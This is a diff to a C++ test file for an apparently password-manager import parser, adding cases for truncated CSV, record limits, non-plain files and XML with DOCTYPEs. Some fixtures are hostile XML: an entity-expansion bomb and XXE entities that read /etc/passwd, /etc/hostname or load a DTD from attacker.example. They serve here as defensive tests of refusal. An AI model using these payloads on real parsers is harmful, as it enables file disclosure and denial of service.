@@ -4,6 +4,8 @@
 // and bad input.
 #include <fstream>
 
+#include <sys/stat.h>
+
 #include <gtest/gtest.h>
 
 #include "register_fixture.h"
@@ -112,6 +114,46 @@ const BadInput badInputs[] = {
     {"XmlOfAnotherKind", "<?xml version=\"1.0\"?>\n<html><body/></html>\n", ImportError::Problem::NotKeePassXml, 2},
     {"DamagedXml", "<?xml version=\"1.0\"?>\n<KeePassFile>\n<Root><Group><Entry>\n</KeePassFile>\n",
      ImportError::Problem::BrokenXml, 4},
+    // Files cut short, between fields or after a record of several lines.
+    {"CutBetweenFields", "name,url,username,password,note\na,b,c,d,e\nf,g", ImportError::Problem::IncompleteRecord, 3},
+    {"CutAfterAFieldsBreak", "name,url,username,password,note\na,b,c,d,e\nf,g,h,\n",
+     ImportError::Problem::IncompleteRecord, 3},
+    {"CutAfterALongRecord", "name,url,username,password,note\na,b,c,d,\"x\ny\"\nf,g,h\n",
+     ImportError::Problem::IncompleteRecord, 4},
+    {"ShortRowInTheMiddle", "name,url,username,password,note\na,b\nc,d,e,f,g\n", ImportError::Problem::IncompleteRecord,
+     2},
+    // A DOCTYPE, which no export has: refused before anything is expanded.
+    {"XmlInternalEntity",
+     "<?xml version=\"1.0\"?>\n<!DOCTYPE KeePassFile [<!ENTITY big \"" + std::string(4000, 'x')
+         + "\">]>\n<KeePassFile><Root><Group><Entry><String><Key>Password</Key><Value>"
+         + [] {
+               std::string uses;
+               for (int i = 0; i < 2000; ++i)
+                   uses += "&big;";
+               return uses;
+           }()
+         + "</Value></String></Entry></Group></Root></KeePassFile>\n",
+     ImportError::Problem::XmlDeclarations, 2},
+    {"XmlQuadraticExpansion",
+     "<?xml version=\"1.0\"?>\n<!DOCTYPE lolz [<!ENTITY a \"aaaaaaaaaa\"><!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\">"
+     "<!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\"><!ENTITY d \"&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;\">]>\n"
+     "<KeePassFile><Root><Group><Entry><String><Key>Title</Key><Value>&d;&d;&d;&d;&d;</Value></String>"
+     "</Entry></Group></Root></KeePassFile>\n",
+     ImportError::Problem::XmlDeclarations, 2},
+    {"XmlExternalFile",
+     "<?xml version=\"1.0\"?>\n<!DOCTYPE KeePassFile [<!ENTITY secret SYSTEM \"file:///etc/passwd\">]>\n"
+     "<KeePassFile><Root><Group><Entry><String><Key>Notes</Key><Value>&secret;</Value></String>"
+     "</Entry></Group></Root></KeePassFile>\n",
+     ImportError::Problem::XmlDeclarations, 2},
+    {"XmlExternalParameterEntity",
+     "<?xml version=\"1.0\"?>\n<!DOCTYPE KeePassFile [<!ENTITY % remote SYSTEM \"file:///etc/hostname\"> %remote;]>\n"
+     "<KeePassFile><Root/></KeePassFile>\n",
+     ImportError::Problem::XmlDeclarations, 2},
+    {"XmlExternalUrl",
+     "<?xml version=\"1.0\"?>\n<!DOCTYPE KeePassFile SYSTEM \"http://attacker.example/k.dtd\">\n"
+     "<KeePassFile><Root><Group><Entry><String><Key>Notes</Key><Value>&x;</Value></String>"
+     "</Entry></Group></Root></KeePassFile>\n",
+     ImportError::Problem::XmlDeclarations, 2},
 };
 
 class BadInputs : public ::testing::TestWithParam<BadInput> {};
@@ -130,6 +172,66 @@ TEST_P(BadInputs, AreRefusedSayingWhatIsWrongAndWhere)
 
 INSTANTIATE_TEST_SUITE_P(Interchange, BadInputs, ::testing::ValuesIn(badInputs),
                          [](const auto& info) { return std::string(info.param.name); });
+
+TEST(InterchangeTest, MoreRecordsThanTheBoundAreRefusedAsTheyAreRead)
+{
+    const struct {
+        const char* name;
+        std::string header, row, footer;
+        std::size_t lineOfTheFourth;
+    } formats[] = {
+        {"Csv", "name,url,username,password,note\n", "a,b,c,d,e\n", "", 5},
+        {"Xml", "<?xml version=\"1.0\"?>\n<KeePassFile><Root><Group>\n", "<Entry/>\n", "</Group></Root></KeePassFile>\n",
+         6},
+    };
+    for (const auto& f : formats) {
+        std::string text = f.header;
+        for (int i = 0; i < 3; ++i)
+            text += f.row;
+        EXPECT_EQ(parseImport(text + f.footer, 3).records.size(), 3u) << f.name;
+        try {
+            parseImport(text + f.row + f.footer, 3);
+            ADD_FAILURE() << f.name << ": accepted";
+        } catch (const ImportError& error) {
+            EXPECT_EQ(error.problem(), ImportError::Problem::TooManyRecords) << f.name;
+            EXPECT_EQ(error.line(), f.lineOfTheFourth) << f.name;
+        }
+    }
+}
+
+// Read once, from one descriptor: what is not a plain file is named, and a
+// file whose size moves while it is read is refused.
+TEST(InterchangeTest, WhatIsNotAWholePlainFileIsRefusedSayingWhatItIs)
+{
+    TempFolder folder;
+    const auto valid = folder.path("export.csv");
+    platform::writeFileAtomically(valid, std::vector<unsigned char>{'n', 'a', 'm', 'e', '\n'});
+    std::filesystem::create_symlink(valid, folder.path("link.csv"));
+    ASSERT_EQ(::mkfifo(folder.path("pipe.csv").c_str(), 0600), 0);
+    std::filesystem::create_directory(folder.path("folder.csv"));
+    const struct {
+        std::filesystem::path file;
+        ImportError::Problem problem;
+        platform::FileKind kind;
+    } cases[] = {
+        {folder.path("link.csv"), ImportError::Problem::NotAPlainFile, platform::FileKind::Link},
+        {folder.path("pipe.csv"), ImportError::Problem::NotAPlainFile, platform::FileKind::Pipe},
+        {"/dev/null", ImportError::Problem::NotAPlainFile, platform::FileKind::Device},
+        {folder.path("folder.csv"), ImportError::Problem::NotAPlainFile, platform::FileKind::Folder},
+        // Says it holds nothing, and gives lines: it changed as far as a reader can tell.
+        {"/proc/self/status", ImportError::Problem::ChangedWhileRead, platform::FileKind::Other},
+        {folder.path("missing.csv"), ImportError::Problem::Unreadable, platform::FileKind::Other},
+    };
+    for (const auto& c : cases) {
+        try {
+            readImportFile(c.file);
+            ADD_FAILURE() << c.file << ": accepted";
+        } catch (const ImportError& error) {
+            EXPECT_EQ(error.problem(), c.problem) << c.file;
+            EXPECT_EQ(error.kind(), c.kind) << c.file;
+        }
+    }
+}
 
 TEST(InterchangeTest, AFileOver64MiBIsRefusedBeforeItIsRead)
 {
